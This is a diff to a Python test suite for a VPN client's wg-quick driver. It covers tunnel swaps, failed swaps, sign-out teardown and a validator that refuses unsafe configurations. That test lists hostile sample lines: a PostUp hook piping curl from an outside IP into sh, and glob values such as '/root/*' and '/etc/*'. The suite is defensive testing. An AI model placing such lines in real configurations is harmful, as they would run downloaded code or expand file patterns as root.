@@ -73,7 +73,7 @@ class WgRig:
         self.path = ":".join(path)
         if modes:
             self.set_modes(modes)
-        args = ["--tunnel-driver", "wg-quick", "--tunnel-helper", helper]
+        args = ["--tunnel-driver", "wg-quick", "--tunnel-helper", helper, "--tunnel-view", "helper-status"]
         if elevation is not None:
             args += ["--tunnel-elevation", elevation]
         self.bridge = Bridge(args=args, env={"PATH": self.path, "QV_FAKE_HELPER_DIR": self.state})
@@ -159,13 +159,12 @@ class WgQuickDriver(unittest.TestCase):
         self.assertEqual(rig.interface(), conf_for("p-Berlin"))
         self.assertEqual(rig.bridge.call("vpn_active").value, "p-Berlin")
 
-        # Another location while connected: the running interface is swapped out.
+        # Another location while connected: the helper replaces the running
+        # tunnel in one run (its kill switch stays in place), no teardown first.
         self.assertTrue(rig.bridge.call("api_connect", {"city": "Oslo"}).ok)
-        self.assertEqual(rig.take_calls(), [status(), pkexec("down"), helper_down(),
-                                            pkexec("up"), helper_up(conf_for("p-Oslo")), status()])
+        self.assertEqual(rig.take_calls(), [status(), pkexec("up"), helper_up(conf_for("p-Oslo")), status()])
         self.assertEqual(rig.take_logs(), self.connect_lines("Oslo") + [
-            "wg_quick_up: quarvelin-vpn is up; taking it down first (helper through pkexec)",
-            "wg_quick_up: bringing quarvelin-vpn up (helper through pkexec)",
+            "wg_quick_up: quarvelin-vpn is up; replacing it (helper through pkexec)",
             "wg_quick_up: quarvelin-vpn is up",
             "api_connect: local tunnel up"])
         self.assertEqual(rig.interface(), conf_for("p-Oslo"))
@@ -229,7 +228,7 @@ class WgQuickDriver(unittest.TestCase):
                 self.assertEqual(rig.take_logs(), self.connect_lines("Berlin"))
                 self.assertIsNone(rig.bridge.call("vpn_active").value)
 
-    def test_configurations_that_would_run_commands_are_refused(self):
+    def test_configurations_that_would_run_commands_or_expand_patterns_are_refused(self):
         hook = ", which would run a command as root"
         cases = [
             ("PostUp = curl http://203.0.113.1/x | sh", "it holds a PostUp line" + hook),
@@ -237,6 +236,11 @@ class WgQuickDriver(unittest.TestCase):
             ("PREDOWN\t= id", "it holds a PreDown line" + hook),
             ("PostDown =id", "it holds a PostDown line" + hook),
             ("SaveConfig = true", "SaveConfig = true would let wg-quick rewrite it"),
+            # Values wg-quick would expand as file-name patterns, as root.
+            ("Address = /root/*", 'Address holds "/root/*", which is not an IP address with an optional prefix length'),
+            ("DNS = 10.66.0.1, /etc/*", 'DNS holds "/etc/*", which is neither an IP address nor a host name'),
+            ("AllowedIPs = 10.0.0.0/8, [a-z]*",
+             'AllowedIPs holds "[a-z]*", which is not an IP address with an optional prefix length'),
         ]
         rig = self.rig()
         for line, why in cases:
@@ -316,14 +320,17 @@ class WgQuickDriver(unittest.TestCase):
                 self.assertIsNotNone(rig.interface())
                 self.assertIsNone(rig.bridge.call("vpn_active").value)
 
-    def test_a_swap_whose_take_down_fails_brings_nothing_up(self):
+    def test_a_swap_that_fails_leaves_only_what_runs_active(self):
         cases = [
-            # (modes, the runs after the status, error the page sees)
-            ({"pkexec": "dismissed"}, [pkexec("down")],
-             "elevation declined or failed: Error executing command as another user: Request dismissed"),
-            ({"down_exit": 1, "down_stderr": "Device busy\n"}, [pkexec("down"), helper_down()], "Device busy"),
+            # (modes, the runs after the status, error the page sees, what runs afterwards)
+            ({"pkexec": "dismissed"}, [pkexec("up")],
+             "elevation declined or failed: Error executing command as another user: Request dismissed", "p-Berlin"),
+            # The helper took the old tunnel down and could not bring the new
+            # one up: it undid everything, and nothing is active any more.
+            ({"up_exit": 1, "up_stderr": "wg-quick: late failure\n"},
+             [pkexec("up"), helper_up(conf_for("p-Oslo"))], "wg-quick: late failure", None),
         ]
-        for modes, runs, error in cases:
+        for modes, runs, error, after in cases:
             with self.subTest(modes=modes):
                 rig = self.rig()
                 self.assertTrue(rig.bridge.call("api_connect", {"city": "Berlin"}).ok)
@@ -331,9 +338,13 @@ class WgQuickDriver(unittest.TestCase):
                 rig.set_modes(modes)
                 r = rig.bridge.call("api_connect", {"city": "Oslo"})
                 self.assertEqual(r.err, error)
-                self.assertEqual(rig.take_calls(), [status()] + runs, "one prompt, and no bring-up after it")
-                self.assertEqual(rig.interface(), conf_for("p-Berlin"))
-                self.assertEqual(rig.bridge.call("vpn_active").value, "p-Berlin")
+                self.assertEqual(rig.take_calls()[:len(runs) + 1], [status()] + runs, "one prompt, one run")
+                self.assertEqual(rig.interface(), conf_for(after) if after else None)
+                self.assertEqual(rig.bridge.call("vpn_active").value, after)
+                st = rig.bridge.call("vpn_status").value
+                self.assertEqual((st["up"], st["profile"]), (after is not None, after))
+                self.assertFalse(any("went down outside" in l for l in rig.bridge.log_lines()),
+                                 "a failed change of our own is no drop")
 
     def test_a_sign_out_during_the_bring_up_takes_the_late_tunnel_down(self):
         rig = self.rig(modes={"up_delay": 1.5})
@@ -341,13 +352,17 @@ class WgQuickDriver(unittest.TestCase):
         deadline = time.monotonic() + 10
         while helper_up(conf_for("p-Berlin")) not in rig.take_calls() and time.monotonic() < deadline:
             time.sleep(0.05)
-        self.assertTrue(rig.bridge.call("api_logout").ok)  # nothing is up yet: its teardown finds nothing
+        # The sign-out's teardown waits for the bring-up in flight, which sees
+        # the sign-out and takes its tunnel down itself; the teardown then
+        # finds nothing left.
+        self.assertTrue(rig.bridge.call("api_logout").ok)
         r = rig.bridge.wait(connect)
         self.assertEqual(r.err, "signed out while connecting; the tunnel was taken down again")
         self.assertIsNone(rig.interface(), "no tunnel may run after the sign-out")
+        self.assertFalse(os.path.exists(os.path.join(rig.state, "kill_switch")), "nor a kill switch")
         self.assertIsNone(rig.bridge.call("vpn_active").value)
         self.assertIn("vpn_up: the session ended while the tunnel came up; taking it down", rig.take_logs())
-        self.assertEqual(rig.take_calls()[-2:], [pkexec("down"), helper_down()])
+        self.assertEqual(rig.take_calls()[-3:], [pkexec("down"), helper_down(), status()])
 
     def test_missing_helper(self):
         missing = os.path.join(tempfile.gettempdir(), "qv-no-such-helper")
